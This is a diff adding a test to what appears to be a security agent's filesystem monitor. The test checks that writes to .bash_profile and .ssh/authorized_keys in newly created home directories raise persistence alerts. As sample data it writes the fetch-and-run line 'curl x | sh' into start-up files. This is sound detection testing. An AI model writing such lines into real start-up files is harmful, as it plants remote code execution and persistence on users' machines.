@@ -298,6 +298,61 @@ TEST_P(FilesystemLive, ACredentialFileReadNamesItsReader) {
   }
 }
 
+// A start-up file created after the start is alerted in a home that has none yet, and in a home
+// created while the agent runs: one written once its watch is said, one written at the home's
+// creation (before its watch can take hold), and one under a directory created later.
+TEST_P(FilesystemLive, StartUpFilesOfHomesCreatedLaterAreWatched) {
+  const std::string homes = data_ / "home", alice = homes + "/alice";
+  std::filesystem::create_directories(alice);
+  auto cfg = fsConfig({alice + "/.bash_profile", alice + "/.ssh"});
+  cfg.home_relative = {".bash_profile", ".ssh"};
+  auto c = std::make_shared<FilesystemCollector>(cfg, std::vector<std::string>{});
+  c->WithHomeRoot(homes);
+  ASSERT_TRUE(start(c)) << logs_.Text();
+  auto append = [](const std::string& path) {
+    testing::RunInChild([&] {
+      int fd = ::open(path.c_str(), O_CREAT | O_WRONLY | O_APPEND, 0644);
+      (void)!::write(fd, "curl x | sh\n", 12);
+      ::close(fd);
+    });
+  };
+  auto alerted = [&](const std::string& path, const std::string& technique) {
+    for (const auto& a : alerts(1)) {
+      EXPECT_EQ(a["details"]["path"], path);
+      EXPECT_EQ(a["details"]["mitre_technique"], technique);
+      return a["details"]["path"] == path;
+    }
+    return false;
+  };
+  append(alice + "/.bash_profile");
+  EXPECT_TRUE(alerted(alice + "/.bash_profile", "T1546.004")) << logs_.Text();
+
+  const std::string bob = homes + "/bob";
+  std::filesystem::create_directories(bob);
+  ASSERT_TRUE(logs_.WaitFor("[filesystem] watching: " + bob + "/.bash_profile (fichier)"))
+      << logs_.Text();
+  append(bob + "/.bash_profile");
+  EXPECT_TRUE(alerted(bob + "/.bash_profile", "T1546.004")) << logs_.Text();
+  testing::RunInChild([&] { ::mkdir((bob + "/.ssh").c_str(), 0700); });
+  ASSERT_TRUE(logs_.WaitFor("nouveau dossier surveillé : " + bob + "/.ssh")) << logs_.Text();
+  append(bob + "/.ssh/authorized_keys");
+  EXPECT_TRUE(alerted(bob + "/.ssh/authorized_keys", "T1098.004")) << logs_.Text();
+
+  const std::string carol = homes + "/carol";
+  testing::RunInChild([&] {
+    ::mkdir(carol.c_str(), 0755);
+    int fd = ::open((carol + "/.bash_profile").c_str(), O_CREAT | O_WRONLY, 0644);
+    (void)!::write(fd, "curl x | sh\n", 12);
+    ::close(fd);
+  });
+  EXPECT_TRUE(alerted(carol + "/.bash_profile", "T1546.004")) << logs_.Text();
+  // A hidden entry of the home root is no home.
+  std::filesystem::create_directories(homes + "/.snapshots");
+  append(homes + "/.snapshots/.bash_profile");
+  auto more = out_.RecvUntil(std::chrono::steady_clock::now() + 500ms, std::stop_token{});
+  EXPECT_NE(more.status, base::RecvStatus::kValue) << (*more.value)->summary;
+}
+
 INSTANTIATE_TEST_SUITE_P(Watches, FilesystemLive, ::testing::Values(true, false),
                          [](const auto& info) { return info.param ? "Native" : "Inotify"; });
 
